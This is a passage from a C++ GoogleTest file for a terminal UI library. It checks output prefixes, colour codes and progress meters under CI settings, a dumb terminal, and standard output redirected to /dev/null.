    std::printf("[%s|%s|%s|%d]\n", a.c_str(), b.c_str(), c.c_str(), Stdout().terminal ? 1 : 0);
    // Sends the printf text out before the UI writes, so the order on the terminal is the order of
    // the calls.
    std::fflush(stdout);
    New(false, false).OK("on tty");
    New(true, false).OK("ci flag");
    ::setenv("CI", "true", 1);
    New(false, false).Meter("ci env", "m", 0.5);
    New(false, false).OK("ci env");
    ::unsetenv("CI");
    ::setenv("TERM", "dumb", 1);
    std::string d = Prefix("shield");
    New(false, false).Meter("dumb", "m", 0.5);
    New(false, false).OK("dumb terminal");
    std::printf("[%s]\n", d.c_str());
  });
  // With a terminal and no CI the mark comes with a space after it. With CI set both prefixes are
  // empty, yet the output is still reported as a terminal.
  EXPECT_THAT(out, HasSubstr("[\U0001F6E1\uFE0F ||"
                             "|1]"));
  EXPECT_THAT(out, HasSubstr("  \u2705 \x1b[1;32mon tty\x1b[0m"));
  EXPECT_THAT(out, HasSubstr("  + ci flag"));
  // CI in the environment and a dumb terminal: plain marks, no colour, no meter.
  EXPECT_THAT(out, HasSubstr("  + ci env\r\n"));
  EXPECT_THAT(out, HasSubstr("  + dumb terminal\r\n[]\r\n"));
  // The meters were asked for under CI and on a dumb terminal, so no erase code may appear
  // anywhere in the output.
  EXPECT_THAT(out, Not(HasSubstr("\r\x1b[K")));
}

TEST(TerminalDetection, DevNullIsNotATerminal) {
  // With CI and NO_COLOR both unset, the missing terminal is the one reason left for an empty
  // prefix and no colour.
  ScopedEnv ci("CI", nullptr);
  ScopedEnv nc("NO_COLOR", nullptr);
  // Anything still buffered must leave before the switch, or it would end up in /dev/null.
  std::fflush(stdout);
  int saved = ::dup(STDOUT_FILENO);
  ASSERT_GE(saved, 0);
  int devnull = ::open("/dev/null", O_WRONLY | O_CLOEXEC);
  ASSERT_GE(devnull, 0);
  ::dup2(devnull, STDOUT_FILENO);
  // The results are stored and checked after standard output is back, so that a failure message
  // can be seen and a failed check cannot leave the output redirected.
  std::string prefix = Prefix("shield");
  bool term = Stdout().terminal;
  bool colour = New(false, false).Color();
  ::dup2(saved, STDOUT_FILENO);
  ::close(saved);
  ::close(devnull);
  EXPECT_EQ(prefix, "");
  EXPECT_FALSE(term);
  EXPECT_FALSE(colour);
}

}  // namespace
}  // namespace rookhollow::ui
